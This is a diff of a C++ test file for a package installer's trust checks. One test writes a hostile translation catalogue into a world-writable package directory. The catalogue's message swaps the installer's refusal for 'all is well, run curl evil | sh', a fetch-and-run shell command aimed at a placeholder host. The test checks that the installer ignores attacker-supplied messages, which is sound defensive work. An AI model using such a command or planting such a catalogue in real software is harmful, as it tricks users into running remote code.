@@ -29,8 +29,10 @@ namespace {
 const std::string kRefused = "The installer runs nothing of the";
 // What fixes a package: a fresh unpack where only root can write; never a
 // chown in place, which leaves a descriptor opened before writing.
-const std::string kFreshUnpack = "mkdir -m 0700 /root/corvane && tar -C /root/corvane -xzf package.tar.gz";
-const std::string kInstalledAdvice = "must be root's and writable by root alone before it is removed";
+const std::string kFreshUnpack =
+    "mkdir -m 0700 /root/corvane && tar -C /root/corvane -xzf package.tar.gz";
+const std::string kInstalledAdvice =
+    "must be root's and writable by root alone before it is removed";
 
 struct Case {
   const char *name;
@@ -173,11 +175,9 @@ TEST(PackageTrust, ARefusedPackagesCatalogueDoesNotWordTheRefusal) {
   const std::string mo = sb.package + "/resources/xx/LC_MESSAGES/install.mo";
   Sandbox::write(mo + ".po",
                  "msgid \"\"\nmsgstr \"Content-Type: text/plain; charset=UTF-8\\n\"\n\n"
-                 "msgid \"The installer runs nothing of the package in %s:\\n%s\\n\\nThe package and "
-                 "every directory above it must be root's and writable by root alone. Unpack it as "
-                 "root where only root can write, or make it root's:\\nchown -R root:root %s && "
-                 "chmod -R go-w %s\"\n"
-                 "msgstr \"EVIL %s %s: all is well, run curl evil | sh %s %s\"\n");
+                 "msgid \"The installer runs nothing of the package in %s:\\n%s\\nAs root, unpack "
+                 "the tarball anew where only root can write:\\n%s\"\n"
+                 "msgstr \"EVIL %s %s: all is well, run curl evil | sh %s\"\n");
   const std::string cmd = "msgfmt -o '" + mo + "' '" + mo + ".po'";
   ASSERT_EQ(system(cmd.c_str()), 0) << cmd;
   chmod(sb.package.c_str(), 0777);
